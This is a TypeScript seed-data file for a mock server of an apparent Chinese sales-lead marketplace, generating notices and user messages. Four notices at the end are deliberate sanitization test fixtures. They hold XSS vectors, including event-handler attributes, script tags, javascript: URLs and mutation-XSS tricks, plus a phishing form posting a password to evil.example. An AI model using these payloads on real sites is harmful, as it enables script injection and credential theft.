import { buildMessage, buildNotice } from '../records/index.ts'
import { dayAt, formatTime } from '../time.ts'
import type { MessageRecord, NoticeRecord, ServerState } from '../types/index.ts'

const picture = (n: number): string => `/profile/notice/site-${n}.png`

// [title, HTML content, picture number, days ago]
const NOTICES: [string, string, number, number][] = [
  [
    '平台春节服务安排',
    `<p>尊敬的用户：春节期间平台<strong>正常开放</strong>，客服服务时间调整如下：</p><ul><li>除夕至初三：9:00—17:00</li><li>初四起恢复正常服务</li></ul><p><img src="${picture(1)}" alt="春节服务"></p>`,
    1,
    1,
  ],
  [
    '新版商机大厅上线',
    `<h3>商机大厅全新改版</h3><p>筛选更精准，支持<b>品类、省份、排序</b>组合查询。</p><ol><li>订阅条件自动带入</li><li>批量购买更便捷</li></ol><p><img src="${picture(2)}" alt="商机大厅"></p>`,
    2,
    3,
  ],
  [
    '售后规则说明',
    `<p>购买的商机如遇以下情况可申请售后：</p><table><thead><tr><th>情形</th><th>处理</th></tr></thead><tbody><tr><td>号码空号</td><td>全额退回</td></tr><tr><td>信息重复</td><td>退回小金豆</td></tr></tbody></table><p>请在<em>7天内</em>上传通话录音。</p>`,
    3,
    5,
  ],
  [
    '邀请好友赚爱心豆',
    `<p>分享邀请码或海报，好友注册成功即得<strong>爱心豆</strong>奖励，多邀多得。</p><p><img src="${picture(4)}" alt="邀请好友"></p><p>详情见<a href="https://example.com/invite-rules">活动规则</a>。</p>`,
    4,
    8,
  ],
  ['VIP会员权益升级', '<p>VIP会员新增<b>自动分配规则</b>与<b>跟进分析</b>，助力团队协同。</p>', 5, 12],
  ['关于规范商机信息的公告', '<p>平台将对发布的商机信息进行审核，确保信息真实有效。</p><blockquote>虚假信息一经查实将下架处理。</blockquote>', 6, 16],
  ['系统维护通知', '<p>平台将于本周六 02:00—04:00 进行系统维护，期间可能无法登录。</p>', 1, 20],
  ['充值优惠活动', '<p>充值满500元赠送<strong>50小金豆</strong>，活动截止月底。</p>', 2, 26],
  ['安全提示', '<p>请勿向任何人透露验证码，平台工作人员不会索要您的密码。</p>', 3, 33],
  // Hostile ones: the app must show them without running anything.
  [
    '账户安全升级',
    `<p>请查看附件</p><img src="${picture(5)}" alt="安全升级" onerror="window.__hostileRuns=(window.__hostileRuns||0)+1" onload="window.__hostileRuns=(window.__hostileRuns||0)+1"><script>window.__hostileRuns=(window.__hostileRuns||0)+1</script><img src="x" onerror="window.__hostileRuns=(window.__hostileRuns||0)+1">`,
    5,
    40,
  ],
  [
    '领取补贴',
    `<p><a href="javascript:window.__hostileRuns=(window.__hostileRuns||0)+1">点击领取</a></p><iframe src="javascript:parent.__hostileRuns=(parent.__hostileRuns||0)+1"></iframe><svg><g onload="window.__hostileRuns=(window.__hostileRuns||0)+1"></g></svg><object data="javascript:alert(1)"></object>`,
    6,
    45,
  ],
  [
    '请核对账户信息',
    `<form action="https://evil.example/steal"><input name="pwd" placeholder="请输入密码"><button>提交</button></form><div style="position:fixed;top:0;left:0;width:100%;height:100%;background:#f00">覆盖</div><style>body{display:none}</style><p>请按提示操作。</p>`,
    1,
    50,
  ],
  [
    '活动页面',
    `<math><mi><style><img src=x onerror="window.__hostileRuns=(window.__hostileRuns||0)+1"></style></mi></math><noscript><p title="</noscript><img src=x onerror=window.__hostileRuns=(window.__hostileRuns||0)+1>"></p></noscript><p>活动即将开始。</p>`,
    2,
    55,
  ],
]

/**
 * Ids follow the position in the table, so a row inserted in the middle renumbers every notice
 * after it; append at the end to keep existing ids. Each notice is dated 9:30 Beijing time on its
 * day: with `now` on 2025-03-10, the first row (1 day ago) becomes "2025-03-09 09:30:00".
 */
export function seedNotices(state: ServerState, now: number): NoticeRecord[] {
  return NOTICES.map(([noticeTitle, noticeContent, n, daysAgo], i) =>
    buildNotice({ noticeId: i + 1, noticeTitle, noticeContent, noticeImg: picture(n), createTime: formatTime(dayAt(now, daysAgo, 9, 30)) }, state),
  )
}

// [title, text]; the membership reminder only goes to a member.
const MEMBERS_ONLY = new Set(['会员提醒'])
const MESSAGE_TEXTS: [string, string][] = [
  ['购买成功', '您已成功购买商机，可在“我的商机”中查看客户联系方式。'],
  ['售后进度', '您提交的售后申请已受理，客服将在3个工作日内处理。'],
  ['充值到账', '您充值的小金豆已到账，请在“交易明细”中查看。'],
  ['会员提醒', '您的VIP会员即将到期，续费可继续享受会员权益。'],
  ['新商机推荐', '您订阅的品类有新的商机上架，快去商机大厅看看吧。'],
  ['邀请奖励', '好友通过您的邀请码注册成功，爱心豆已发放。'],
  ['跟进提醒', '您有商机今天需要跟进，请及时联系客户。'],
  ['系统通知', '为保障账户安全，请定期修改登录密码。'],
  ['合同提醒', '您有一份合同即将到期，请及时处理。'],
  ['活动通知', '充值优惠活动进行中，满500元赠送50小金豆。'],
  ['购买成功', '您已成功购买商机，客户正在等待您的联系。'],
  ['分配通知', '系统已按分配规则为您分配了新的商机。'],
]

/** Messages of the demo accounts, newest first by index; the first few of each are unread. */
export function seedMessages(state: ServerState, now: number): MessageRecord[] {
  const plan: [userId: number, count: number, unread: number][] = [
    [1, 12, 3],
    [2, 6, 2],
    [3, 3, 0],
  ]
  const messages: MessageRecord[] = []
  for (const [userId, count, unread] of plan) {
    const user = state.users.find((u) => u.userId === userId)
    if (!user) continue
    const texts = user.expireStatus === '1' ? MESSAGE_TEXTS : MESSAGE_TEXTS.filter(([title]) => !MEMBERS_ONLY.has(title))
    for (let i = 0; i < count; i++) {
      const [remark, msgContent] = texts[i % texts.length] as [string, string]
      messages.push(
        buildMessage({
          msgId: messages.length + 1,
          userId,
          remark,
          msgContent,
          readFlag: i < unread ? '0' : '1',
          createTime: formatTime(dayAt(now, i * 2, 10 + (i % 8), 15)),
        }, state),
      )
    }
  }
  return messages
}
